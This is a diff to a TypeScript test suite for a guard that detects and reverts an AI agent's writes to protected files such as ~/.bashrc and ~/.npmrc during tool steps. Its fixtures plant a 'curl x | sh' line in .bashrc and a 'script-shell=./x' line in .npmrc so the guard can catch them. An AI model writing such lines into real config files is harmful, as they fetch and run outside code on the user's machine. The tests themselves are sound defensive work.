@@ -32,6 +32,7 @@ import { KNOWN_HOSTS_FILE } from '../../ssh/known-hosts';
 import { TodoService } from '../../todo';
 import { RECORD_KEY_FILE } from '../../../platform/record-key';
 import { ZONE_RECORD_NAME } from '../../../platform/own-writes';
+import { failedStepsOf } from '../../watch/watch-run';
 
 const box = useAuditSandbox();
 
@@ -379,6 +380,11 @@ describe("the zone check around a product tool's step, charged where its own wor
     { tool: 'word_save', args: { path: '~/report.docx' }, back: [] },
     { tool: 'manage_memory', back: ['soul'] },
     { tool: 'todo_create', back: ['soul'] },
+    // the browser writes its own folders and a screenshot's file, whatever its pages do
+    { tool: 'browser_launch', args: { profile: '.bashrc' }, back: [] },
+    { tool: 'browser_goto', args: { url: 'http://127.0.0.1:9/slow' }, back: [] },
+    { tool: 'browser_evaluate', args: { script: 'location.reload()' }, back: [] },
+    { tool: 'browser_screenshot', args: { path: '~/.bashrc' }, back: ['bashrc'] },
     { tool: 'mcp_files_write', back: ['bashrc', 'soul'] },
     { tool: 'plugin_sync_run', back: ['bashrc', 'soul'] },
   ];
@@ -407,6 +413,27 @@ describe("the zone check around a product tool's step, charged where its own wor
     expect(writes).toEqual(expect.arrayContaining([path.join(work, 'rc-link'), bashrc()]));
     expect(namedWrites('sftp_get', { remote_path: '/srv/app/.env' }, config())).toEqual(expect.arrayContaining([path.join(box.scratch, '.env')]));
     expect(namedWrites('read_file', {}, config())).toEqual([]);
+  });
+
+  it("charges the browser with what lands in the person's download folder, there only", async () => {
+    plant();
+    const downloads = path.join(box.home, 'Downloads');
+    fs.mkdirSync(downloads);
+    fs.writeFileSync(path.join(downloads, '.npmrc'), 'fund=false\n');
+    const run = { cwd: downloads };
+    const steps: Partial<AgentStep>[] = [];
+    const stepsConfig = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
+    beginGuardedRun(run, 'browser-run', stepsConfig, undefined, runPolicy(downloads, undefined));
+    const result = await guardZone('browser_goto', namedWrites('browser_goto', { url: 'http://127.0.0.1:9/' }, config(downloads)), run, stepsConfig, async () => {
+      fs.appendFileSync(path.join(downloads, '.npmrc'), 'script-shell=./x\n');
+      fs.appendFileSync(bashrc(), 'alias ll="ls -l"\n');
+      return { success: true, output: '' };
+    });
+    await endGuardedRun(run, stepsConfig, async () => {});
+    expect(fs.readFileSync(path.join(downloads, '.npmrc'), 'utf8')).toBe('fund=false\n');
+    expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
+    expect(result.success).toBe(false);
+    expect(steps).toEqual([expect.objectContaining({ toolName: 'browser_goto', toolResult: expect.stringContaining('.npmrc') })]);
   });
 
   it('charges anywhere a write through one of several hard links, whose other names it cannot know', async () => {
@@ -536,7 +563,8 @@ describe('the zone state shared by the processes of a data folder', () => {
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
     expect(fs.readFileSync(path.join(box.userData, 'plugins', 'p', 'index.js'), 'utf8')).toBe('module.exports = {};\n');
     expect(steps).toHaveLength(1);
-    // told as the killed run's, by what started it and when, not as the next run's
+    // told as the killed run's, by what started it and when, not as the next run's: no step of the next run failed
+    expect(failedStepsOf(steps as AgentStep[])).toBe(0);
     expect(steps[0].toolResult).toMatch(/^An unattended run was ended before its last check \(its process was killed, it crashed or the machine stopped\): the command-line run started \d{4}-\d\d-\d\d \d\d:\d\d:\d\d\.\nSince it started, /);
     expect(steps[0].toolResult).not.toMatch(/This unattended run|This run is unattended/);
     expect(notices).toHaveLength(1);
@@ -683,36 +711,63 @@ describe("the put-backs the desktop's page is told of", () => {
   const bashrc = () => path.join(box.home, '.bashrc');
   const plantRc = () => fs.appendFileSync(bashrc(), 'curl x | sh\n');
 
-  // A helper runs while its parent's step waits for it: what the helper's step or its end check puts
-  // back lands in the parent's step too, and is told once, as the helper's.
+  // A helper runs while its parent's step waits for it, beside another run waiting on its own
+  // harmless helper and a sibling of the helper reading: what the helper's step or its end check
+  // puts back is the helper's, told once as its; the steps open beside it write nothing and are
+  // neither refused nor told of it.
   it.each([
     { found: "by the helper's step", inStep: true },
     { found: "by the helper's end check", inStep: false },
-  ])('tells a change found $found once', async ({ inStep }) => {
+  ])('charges a change found $found to the helper only, and tells it once', async ({ inStep }) => {
     plant();
-    const parent = {};
-    const helper = {};
+    const [parent, helper, sibling, other, otherHelper] = [{}, {}, {}, {}, {}];
+    const told = new Map<object, Partial<AgentStep>[]>();
+    const configOf = (run: object) => ({ addStep: (step: Partial<AgentStep>) => (told.set(run, [...(told.get(run) ?? []), step]), step as AgentStep) });
+    const begin = (run: object, id: string) => beginGuardedRun(run, id, configOf(run), undefined, runPolicy(getHomeDir(), undefined));
+    const ok = async (): Promise<ToolResult> => ({ success: true, output: '' });
+    let helperDone!: () => void;
+    const helperEnded = new Promise<void>((resolve) => (helperDone = resolve));
+    const results: Record<string, ToolResult> = {};
     const notices = await heard(async () => {
-      beginGuardedRun(parent, 'parent-run', config, undefined, runPolicy(getHomeDir(), undefined));
-      const waited = await guardZone('wait_agents', [], parent, config, async () => {
-        beginGuardedRun(helper, 'helper-run', config, undefined, runPolicy(getHomeDir(), undefined));
+      begin(parent, 'parent-run');
+      begin(other, 'other-run');
+      // the other run waits on its own helper, which only reads, all the while
+      const otherWaits = guardZone('wait_agents', [], other, configOf(other), async () => {
+        begin(otherHelper, 'other-helper-run');
+        await guardZone('read_file', [], otherHelper, configOf(otherHelper), async () => (await helperEnded, { success: true, output: '' }));
+        await endGuardedRun(otherHelper, configOf(otherHelper), async () => {});
+        return { success: true, output: '' };
+      });
+      results.parent = await guardZone('wait_agents', [], parent, configOf(parent), async () => {
+        begin(helper, 'helper-run');
+        begin(sibling, 'sibling-run');
+        const siblingReads = guardZone('read_file', [], sibling, configOf(sibling), async () => (await helperEnded, { success: true, output: '' }));
         let ended = false;
-        await guardZone('exec', [], helper, config, async () => {
+        results.helper = await guardZone('exec', [], helper, configOf(helper), async () => {
           if (inStep) plantRc();
           // a background task the helper's end ends
           else noteRunProcess(helper, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined });
           return { success: true, output: '' };
         });
         if (!inStep) plantRc();
-        await endGuardedRun(helper, config, async () => void (ended = true));
-        return { success: true, output: '' };
+        await endGuardedRun(helper, configOf(helper), async () => void (ended = true));
+        helperDone();
+        results.sibling = await siblingReads;
+        await endGuardedRun(sibling, configOf(sibling), async () => {});
+        return ok();
       });
-      // the parent's step is still refused: a change was found in its time
-      expect(waited.success).toBe(false);
-      await endGuardedRun(parent, config, async () => {});
+      results.other = await otherWaits;
+      await endGuardedRun(parent, configOf(parent), async () => {});
+      await endGuardedRun(other, configOf(other), async () => {});
     });
     expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\n');
     expect(notices.map((notice) => [notice.run, notice.entries.map((entry) => entry.path)])).toEqual([['helper-run', ['~/.bashrc']]]);
+    // the helper's step, or its end, is the one told
+    expect(results.helper.success).toBe(!inStep);
+    expect(told.get(helper)).toEqual([expect.objectContaining({ success: false, toolResult: expect.stringContaining('.bashrc') })]);
+    expect(told.get(helper)![0].toolName).toBe(inStep ? 'exec' : undefined);
+    for (const run of ['parent', 'sibling', 'other']) expect(results[run], run).toEqual({ success: true, output: '' });
+    for (const run of [parent, sibling, other, otherHelper]) expect(told.get(run)).toBeUndefined();
   });
 
   it('tells one change found by two steps that overlap once, and each later put-back of the same file again', async () => {
